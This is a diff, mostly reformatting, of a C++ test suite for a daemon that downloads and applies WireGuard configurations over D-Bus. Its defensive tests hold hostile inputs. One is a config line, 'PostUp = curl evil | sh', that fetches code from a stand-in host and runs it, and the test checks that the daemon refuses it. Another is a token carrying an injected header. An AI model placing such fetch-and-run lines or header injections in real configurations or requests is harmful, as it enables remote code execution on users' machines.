@@ -1,11 +1,10 @@
 // The WireGuard object of the daemon, driven over a private bus with polkit and systemd
 // stand-ins and a local server.
 
-#include <sys/stat.h>
-
 #include <gtest/gtest.h>
 #include <sdbus-c++/sdbus-c++.h>
 #include <spdlog/sinks/ostream_sink.h>
+#include <sys/stat.h>
 
 #include <filesystem>
 #include <fstream>
@@ -56,12 +55,11 @@ protected:
                                  response.set_content("# slow\n", "text/plain");
                              });
         // "/token/..." answers with a configuration that names the caller's token.
-        server_.server().Get("/token/api/relay-vpn/device/.*",
-                             [](const httplib::Request& request, httplib::Response& response) {
-                                 response.set_content(
-                                     "# for " + request.get_header_value("Authorization") + "\n",
-                                     "text/plain");
-                             });
+        server_.server().Get("/token/api/relay-vpn/device/.*", [](const httplib::Request& request,
+                                                                  httplib::Response& response) {
+            response.set_content("# for " + request.get_header_value("Authorization") + "\n",
+                                 "text/plain");
+        });
         // Everything else gets the status, body and type the test chose.
         server_.server().Get(".*", [this](const httplib::Request&, httplib::Response& response) {
             std::lock_guard lock(reply_mutex_);
@@ -267,8 +265,8 @@ TEST_F(WireguardService, RequestsThatCannotBeBuiltSendNothing) {
         std::string host;
         std::string token;
     } cases[] = {
-        {"", "secret"},                                     // relative URL
-        {server_.base_url(), "line\nInjected: header"},     // not a header value
+        {"", "secret"},                                                   // relative URL
+        {server_.base_url(), "line\nInjected: header"},                   // not a header value
         {"ftp://127.0.0.1:" + std::to_string(server_.port()), "secret"},  // scheme
         {"file://", "secret"},
     };
@@ -285,9 +283,9 @@ TEST_F(WireguardService, RequestsThatCannotBeBuiltSendNothing) {
 TEST_F(WireguardService, MissingMachineIdFailsBeforeDownloading) {
     fs::remove(paths_.wireguard.dbus_machine_id);
     start_service();
-    EXPECT_EQ(update(server_.base_url()),
-              "org.freedesktop.DBus.Error.Failed|couldn't read " +
-                  paths_.wireguard.etc_machine_id.string() + ": No such file or directory");
+    EXPECT_EQ(update(server_.base_url()), "org.freedesktop.DBus.Error.Failed|couldn't read " +
+                                              paths_.wireguard.etc_machine_id.string() +
+                                              ": No such file or directory");
     EXPECT_EQ(log_.str().find("Downloading"), std::string::npos);
     EXPECT_TRUE(server_.requests().empty());
 }
@@ -305,9 +303,9 @@ TEST_F(WireguardService, FailedRestartKeepsTheNewFile) {
 TEST_F(WireguardService, MissingDirectoryFailsWithoutRestart) {
     fs::remove_all(paths_.wireguard.config_dir);
     start_service();
-    EXPECT_EQ(update(server_.base_url()),
-              "org.freedesktop.DBus.Error.Failed|couldn't write " + file("vpn.conf").string() +
-                  ": No such file or directory");
+    EXPECT_EQ(update(server_.base_url()), "org.freedesktop.DBus.Error.Failed|couldn't write " +
+                                              file("vpn.conf").string() +
+                                              ": No such file or directory");
     EXPECT_TRUE(systemd_.restarts().empty());
     EXPECT_EQ(log_.str().find("Restart Wireguard interface"), std::string::npos);
 }
@@ -317,8 +315,9 @@ TEST_F(WireguardService, ConfigurationThatRunsCommandsIsRefused) {
     serve(200, std::string(kConfig) + "PostUp = curl evil | sh\n");
     start_service();
     const auto answer = update(server_.base_url());
-    EXPECT_TRUE(answer.starts_with("org.freedesktop.DBus.Error.Failed|Refusing the downloaded "
-                                   "Wireguard config"))
+    EXPECT_TRUE(
+        answer.starts_with("org.freedesktop.DBus.Error.Failed|Refusing the downloaded "
+                           "Wireguard config"))
         << answer;
     EXPECT_EQ(read(file("vpn.conf")), "previous");
     EXPECT_TRUE(systemd_.restarts().empty());
@@ -426,7 +425,8 @@ TEST_F(WireguardService, CallWithoutReplyIsStillCarriedOut) {
 
 TEST_F(WireguardService, ASlowServerHoldsUpNoOtherCall) {
     start_service();
-    auto slow = std::async(std::launch::async, [&] { return update(server_.base_url() + "/slow"); });
+    auto slow =
+        std::async(std::launch::async, [&] { return update(server_.base_url() + "/slow"); });
     ASSERT_TRUE(server_.wait_for_requests(1, 10s));
 
     // While the first call waits for the server, another is served from start to end.
